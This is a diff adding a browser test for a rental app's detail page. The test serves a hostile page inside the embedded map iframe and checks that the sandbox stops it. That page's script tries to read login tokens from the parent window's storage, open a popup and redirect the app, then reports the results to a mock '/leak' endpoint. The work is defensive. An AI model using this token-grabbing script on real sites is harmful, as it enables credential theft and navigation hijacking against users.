@@ -37,4 +37,34 @@ describe('the rental detail page in the browser', () => {
     await dialog.waitFor({ state: 'detached' });
     expect(await e.page.evaluate(() => localStorage.getItem('app:myblack'))).toBe('""');
   });
+
+  it('a hostile map page in the nearby frame reads no login, opens no window and leaves the app where it is', async () => {
+    // Reports what it could do to the stand-in, then tries to move the whole app away.
+    const hostile = `<!doctype html><html><body><script>
+      const grab = (w) => { try { return w.localStorage.getItem('app:token') ?? 'none'; } catch (e) { return 'blocked'; } };
+      let popup; try { popup = window.open('/web/outside') ? 'opened' : 'refused'; } catch (e) { popup = 'refused'; }
+      const q = new URLSearchParams({ own: grab(window), parent: grab(parent), im: (() => { try { return parent.localStorage.getItem('app:imToken') ?? 'none'; } catch (e) { return 'blocked'; } })(), popup });
+      new Image().src = '/web/leak?' + q;
+      let nav; try { top.location.href = '/web/outside'; nav = 'tried'; } catch (e) { nav = 'blocked'; }
+      new Image().src = '/web/after?nav=' + nav;
+    </script></body></html>`;
+    const backend = e.server.backend;
+    backend.override('web', '/kelvh5/tamap.html', { handler: () => ({ status: 200, body: hostile, contentType: 'text/html; charset=utf-8' }) });
+    try {
+      const { detail } = await openRoomFromFeed(e, 1001);
+      const appUrl = e.page.url();
+      const frame = detail.locator('iframe.rd-map');
+      await frame.scrollIntoViewIfNeeded();
+      await expect.poll(() => backend.requestsTo('/after', 'web').length).toBeGreaterThan(0);
+      expect(await frame.getAttribute('sandbox')).toBe('allow-scripts allow-forms');
+      expect(await frame.getAttribute('referrerpolicy')).toBe('no-referrer');
+      expect(backend.requestsTo('/leak', 'web').at(-1)?.query).toEqual({ own: 'blocked', parent: 'blocked', im: 'blocked', popup: 'refused' });
+      expect(backend.requestsTo('/outside', 'web')).toEqual([]);
+      expect(e.page.url()).toBe(appUrl);
+      expect(e.page.context().pages()).toHaveLength(1);
+      await detail.locator('.rd-price').waitFor();
+    } finally {
+      backend.clearOverride('web', '/kelvh5/tamap.html');
+    }
+  });
 });
